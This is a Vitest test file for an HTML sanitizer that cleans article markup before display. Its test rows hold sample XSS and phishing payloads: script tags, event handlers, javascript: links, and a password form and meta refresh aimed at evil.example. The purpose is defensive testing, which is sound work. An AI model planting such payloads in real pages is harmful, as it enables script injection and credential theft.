// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { isImageRootPath, sanitizeArticle } from './sanitize'

describe('article markup', () => {
  it('keeps the formatting of an article', () => {
    const article =
      '<h3>一、量血压</h3><p>测量前<strong>安静休息</strong></p><ul><li>减盐</li></ul>' +
      '<img src="/main/img/news/a.svg" alt="图" style="width:100%"><p style="color:#999999">提示</p>'
    const out = document.createElement('div')
    out.innerHTML = sanitizeArticle(article)
    expect(out.querySelector('h3')?.textContent).toBe('一、量血压')
    expect(out.querySelector('strong')?.textContent).toBe('安静休息')
    expect(out.querySelector('li')?.textContent).toBe('减盐')
    expect(out.querySelector('img')?.getAttribute('src')).toBe('/main/img/news/a.svg')
    expect(out.querySelector('img')?.getAttribute('style')).toBe('width:100%')
    expect(out.querySelectorAll('p')[1]?.getAttribute('style')).toBe('color:#999999')
  })

  it.each([
    ['a script element', '<p>a</p><script>window.hacked = 1</script>', 'script'],
    ['an event handler', '<img src="x" onerror="window.hacked = 1">', 'onerror'],
    ['a javascript: link', '<a href="javascript:window.hacked=1">点我</a>', 'javascript:'],
    ['an iframe', '<iframe src="https://evil.example/"></iframe>', 'iframe'],
    ['an svg with a handler', '<svg><g onload="window.hacked=1"></g></svg>', 'onload'],
  ])('drops %s', (_, markup, banned) => {
    // Searches the whole output text, so the banned word may not survive as a tag, an attribute
    // name or part of a value.
    expect(sanitizeArticle(markup).toLowerCase()).not.toContain(banned)
  })

  it.each([[null], [undefined], [42], ['']])('a body that is not markup (%s) shows nothing', (body) => {
    // Anything but a non-empty string returns before DOMPurify is reached, so a null body from the
    // backend can't show up as the word null.
    expect(sanitizeArticle(body)).toBe('')
  })

  // Sanitizes and parses in one step, for the checks below that ask about elements and computed
  // style properties instead of text.
  const clean = (markup: string) => {
    const out = document.createElement('div')
    out.innerHTML = sanitizeArticle(markup)
    return out
  }

  it.each([
    ['a style element that restyles the app', '<p>正文</p><style>body{display:none}</style><p>再</p>', 'style'],
    ['a form posting a password elsewhere', '<form action="https://evil.example/steal"><input type="password" name="p"><button>登录</button></form>', 'form'],
    ['a lone password input', '<input type="password">', 'input'],
    ['a text area and a select', '<textarea></textarea><select><option>1</option></select>', 'textarea'],
    ['an embedded object', '<object data="x.swf"></object><embed src="x.swf">', 'object'],
    ['a link element', '<link rel="stylesheet" href="https://evil.example/a.css">', 'link'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', 'meta'],
    ['a base element', '<base href="https://evil.example/">', 'base'],
  ])('drops %s', (_, markup, tag) => {
    const out = clean(markup)
    expect(out.querySelector(tag)).toBeNull()
    // Looking for the tag alone would miss an address left on some other element, so the whole
    // markup is searched for the host too.
    expect(out.innerHTML).not.toContain('evil.example')
  })

  it.each([
    ['fixed', 'position:fixed;top:0;left:0;width:100%;z-index:9999;background:#fff'],
    ['absolute', 'position: absolute; top: 0'],
    ['sticky', 'position:STICKY'],
  ])('takes %s positioning out of inline styles and keeps the rest', (_, style) => {
    // The STICKY row needs the position test to ignore case. The text must remain, because only
    // the declaration is dropped and not the element.
    const el = clean(`<div style="${style}">覆盖</div>`).querySelector('div')
    expect(el?.style.position ?? '').toBe('')
    expect(el?.textContent).toBe('覆盖')
  })

  it.each([
    ['an offset', 'position:relative;top:-300px;left:-40px'],
    ['a transform', 'transform:translate(0,-300px);translate:0 -300px'],
    ['a negative margin', 'margin-left:-2000px;margin:-400px 0 0'],
    ['a viewport-sized box', 'width:100vw;height:100vh;min-width:200vw'],
    ['a float and a layer', 'float:left;z-index:9999'],
  ])('takes %s out of inline styles, so nothing is drawn outside the article', (_, style) => {
    // color:red is added to every row as a control: it shows that the style attribute was thinned
    // out and not simply thrown away.
    const el = clean(`<div style="${style};color:red">外</div>`).querySelector('div')
    const kept = el?.getAttribute('style') ?? ''
    // The space is expected because removing a property makes the style object write the attribute
    // anew; the input has color:red without one.
    expect(kept).toContain('color: red')
    // Looks for negative numbers, vw and vh units, and the moving properties. Those names must
    // stand at the start or after a semicolon or space, so that margin-left would not be taken for
    // left.
    expect(kept).not.toMatch(/-\d|v[wh]\b|transform|translate|(^|[;\s])(top|left|float|z-index):/)
  })

  it('keeps relative positioning and ordinary styles', () => {
    const el = clean('<p style="position:relative;color:#d9363e;text-align:center">提示</p>').querySelector('p')
    expect(el?.style.position).toBe('relative')
    expect(el?.style.color).not.toBe('')
    expect(el?.style.textAlign).toBe('center')
  })

  it('loads nothing through url() in styles', () => {
    // Covers a full address in a longhand and one without a scheme in the background shorthand;
    // the harmless color beside the first must stay.
    const out = clean('<p style="background-image:url(https://evil.example/t.gif);color:red">x</p><div style="background:url(//evil.example/p)">y</div>')
    expect(out.innerHTML).not.toContain('evil.example')
    expect(out.querySelector('p')?.style.color).toBe('red')
  })

  // The refusals have different causes. /main/../private/x.png resolves to /private/x.png, outside
  // the root; %2F is refused as written, before any resolving; /mainx/a.png fails because the root
  // is compared with a slash after it; //evil.example resolves to another origin; img/a.png
  // resolves to /img/a.png.
  it.each([
    ['/main/img/news/a.svg', true],
    ['/main/upload/head/x.png', true],
    ['https://evil.example/track.gif?u=1', false],
    ['//evil.example/main/img/a.svg', false],
    ['/main/../private/x.png', false],
    ['/main%2F..%2Fx.png', false],
    ['/mainx/a.png', false],
    ['data:image/png;base64,AAAA', false],
    ['img/a.png', false],
  ])('a picture at %s is kept: %s', (src, kept) => {
    expect(isImageRootPath(src, '/main')).toBe(kept)
    // The first check names the root, while this one goes through the hook, which uses
    // config.imageRoot; both agree only while the configured root judges these rows like /main. A
    // refused picture keeps its element and loses src, hence null.
    expect(clean(`<img src="${src}" alt="图">`).querySelector('img')?.getAttribute('src') ?? null).toBe(kept ? src : null)
  })

  it('reads an image root given as a full address', () => {
    // Root and picture must both be full addresses or both be paths, so the second case fails even
    // though its path fits. In the third the root's closing slash is stripped before the
    // comparison.
    expect(isImageRootPath('https://img.example.cn/main/a.png', 'https://img.example.cn/main')).toBe(true)
    expect(isImageRootPath('/main/a.png', 'https://img.example.cn/main')).toBe(false)
    expect(isImageRootPath('https://img.example.cn/other/a.png', 'https://img.example.cn/main/')).toBe(false)
  })

  it('keeps links, opened without handing over the page', () => {
    const a = clean('<a href="https://www.example.cn/guide">指南</a>').querySelector('a')
    expect(a?.getAttribute('href')).toBe('https://www.example.cn/guide')
    // rel is not among the allowed attributes. It is present because the hook sets it after
    // DOMPurify has filtered the attributes of the link.
    expect(a?.getAttribute('rel')).toBe('noopener noreferrer')
  })
})
